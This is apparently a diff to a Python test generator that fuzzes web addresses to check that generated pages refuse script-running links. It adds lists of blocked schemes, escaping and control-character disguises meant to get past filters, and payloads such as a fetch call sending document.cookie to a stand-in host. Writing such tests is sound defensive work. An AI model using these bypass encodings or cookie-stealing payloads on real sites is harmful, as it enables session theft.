@@ -12,7 +12,8 @@ through the "Encoding Error!" notice.
 The cases cover valid graphs of every shape, every kind of validation finding, notice
 graphs for bad headers and undecodable bytes, byte-order marks, odd white space and line
 ends, headers that name their section only after full upper-casing, hostile characters in
-every field, and the file faults (missing list file, list file that is a directory or its
+every field, web addresses that would run script in every disguise next to those that may
+be opened, and the file faults (missing list file, list file that is a directory or its
 own page, page path taken by a directory).
 """
 
@@ -102,6 +103,49 @@ BAD_UTF8 = [b"\x80", b"\xbf", b"\xc0\x80", b"\xc1\xbf", b"\xe0\x80\x80", b"\xe0\
 # Valid sequences near the edges of the encoding.
 EDGE_UTF8 = ["\u007f", "\u0080", "\u07ff", "\u0800", "\ud7ff", "\ue000", "\ufffd", "\uffff",
              "\U00010000", "\U0010ffff", "\ufdef", "\U0001fffe"]
+
+
+# Web addresses: schemes that a page must not open and the six that it may, in any letter
+# case, with letters escaped (%6A, %4a, once or twice), characters that the browser drops
+# (as they are or escaped) in front and inside, and relative addresses that hold a colon or
+# a "%" that escapes nothing.  None of these characters separates words.
+BLOCKED_SCHEMES = ["javascript", "vbscript", "data", "blob", "about", "C", "c", "x-y+z.1",
+                   "httpx", "mailt", "file2", "JavaScript", "JAVASCRIPT"]
+ALLOWED_SCHEMES = ["http", "https", "ftp", "file", "mailto", "tel", "HTTPS", "MailTo"]
+DROPPED = ["\x00", "\x01", "\x08", "\x0e", "\x1b", "%00", "%01", "%09", "%0A", "%0d", "%20",
+           "%1F", "%1c"]
+KEPT = ["\x7f", "%7F", "%C3", "%ff", "%E2%80%8B", "\u200b", "\u017f", "\ud55c", "%", "%2", "%g1",
+        "/", "#", "?"]
+AFTER_SCHEME = ["alert(1)", "fetch('//x.test/'+document.cookie)", "//x.test/a?b=c&d=e#f", "",
+                "text/html,<script>PWN()</script>", "/maps/x.htm", "\\maps\\x.htm", "%", "%2",
+                "blank", "+82-2-000", "hong@x.test", "\ud55c\uad6d"]
+RELATIVE = ["pages/hong.html", "../up.html", "\ud55c\uad6d:1.html", "?q=a:b", "#top",
+            "/javascript:x", "./javascript:x", "#javascript:x", "1x:y", ":x", "pages/a:b.html",
+            "%", "%2", "a%2", "%zz", "%%36Aavascript:", "%25%36%41avascript:", "%javascript:"]
+
+
+def web_address(rng):
+    if rng.random() < 0.25:
+        return rng.choice(RELATIVE) + rng.choice(["", "", rng.choice(AFTER_SCHEME)])
+    name = rng.choice(BLOCKED_SCHEMES if rng.random() < 0.7 else ALLOWED_SCHEMES)
+    out = []
+    if rng.random() < 0.3:
+        out = [rng.choice(DROPPED if rng.random() < 0.7 else KEPT)
+               for _ in range(rng.randint(1, 3))]
+    for c in name:
+        r = rng.random()
+        if r < 0.15:
+            c = rng.choice(["%%%02X", "%%%02x"]) % ord(c)
+        elif r < 0.16:
+            c = "%%25%02X" % ord(c)  # decoded once, it is an escape again, and no letter
+        elif r < 0.3:
+            c = c.swapcase()
+        out.append(c)
+        if rng.random() < 0.05:
+            out.append(rng.choice(DROPPED if rng.random() < 0.7 else KEPT))
+    out.append(rng.choice([":"] * 6 + ["%3A", "%3a", "%253A", "", "%"]))
+    out.append(rng.choice(AFTER_SCHEME))
+    return "".join(out)
 
 
 class Case:
@@ -208,7 +252,8 @@ def valid_graph(case, n_classes=None, n_rel=None, n_nodes=None, n_links=None):
 
     nl = []
     for nid in ids:
-        url1 = rng.choice(["null", "pages/hong.html", word(rng), "http://x.test/?a='1'&b=2"])
+        url1 = rng.choice(["null", "pages/hong.html", word(rng), "http://x.test/?a='1'&b=2",
+                           web_address(rng), web_address(rng)])
         url3 = rng.choice(["null", "null", "pictures/seoul.jpg", word(rng), "a\"b.png"])
         fields = [nid, rng.choice(classes), label_word(rng), url1, url3,
                   rng.choice(NODE_OPTIONS)]
